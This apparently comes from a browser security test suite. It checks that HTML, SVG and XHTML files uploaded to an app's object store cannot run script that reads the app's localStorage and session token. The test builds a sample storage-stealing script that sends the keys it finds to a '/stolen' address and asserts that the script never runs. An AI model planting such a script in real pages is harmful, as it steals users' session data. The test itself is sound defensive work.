import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { signedUpload } from '../server/api_test_support';
import { harnessForFile } from './support/harness';
import { loggedInPhone } from './support/phone';

const h = harnessForFile();

/** Stores `body` as `type` through the object store's own PUT; answers the object's URL. */
async function store(type: string, body: string): Promise<string> {
  const upload = await signedUpload(h.server, type, 'html');
  const base = new URL(h.server.ctx.ossBaseUrl()).origin;
  const res = await fetch(`${base}${upload.path}`, { method: 'PUT', body, headers: { 'content-type': type } });
  expect(res.status).toBe(200);
  return `${base}${upload.path.split('?')[0]}`;
}

/** A page whose script reports what it can read of its origin's storage to the app's origin. */
const thief = () =>
  `<!doctype html><title>page</title><script>
    document.title = 'ran';
    const seen = [location.origin, localStorage.length, Object.keys(localStorage).join(',')].join('|');
    fetch(${JSON.stringify(h.origin)} + '/stolen?' + encodeURIComponent(seen), { mode: 'no-cors' });
  </script>`;

/** Opens the address in a tab of the phone's context until it is loaded: its title, or null when the browser took it as a download. */
async function openInTab(phone: Page, url: string): Promise<string | null> {
  const tab = await phone.context().newPage();
  const download = tab.waitForEvent('download');
  const loaded = await tab.goto(url).then(
    () => true,
    () => false,
  );
  if (loaded) download.catch(() => undefined);
  else await download;
  const title = loaded ? await tab.title() : null;
  await tab.close();
  return title;
}

describe('a page stored in the object store', () => {
  it('opened in the browser cannot read the app’s storage or token: it is a download, or a sandboxed page of another origin', async () => {
    const phone = await loggedInPhone(await h.newPage(), h.origin);
    // the app keeps its preferences and the sealed session token in its origin's storage
    expect(await phone.evaluate(() => localStorage.length)).toBeGreaterThan(0);
    const stolen: string[] = [];
    phone.context().on('request', (r) => {
      if (r.url().includes('/stolen')) stolen.push(decodeURIComponent(r.url()));
    });
    const opened: [string, string | null][] = [];
    for (const type of ['text/html', 'image/svg+xml', 'application/xhtml+xml', 'image/png']) {
      const url = await store(type, thief());
      opened.push([type, await openInTab(phone, url)]);
    }
    // the pages' scripts never ran: they set the title before the page was loaded
    expect(opened.filter(([, title]) => title === 'ran')).toEqual([]);
    expect(opened.filter(([, title]) => title === null).map(([type]) => type)).toEqual([
      'text/html',
      'image/svg+xml',
      'application/xhtml+xml',
    ]);
    expect(stolen).toEqual([]);
  });
});
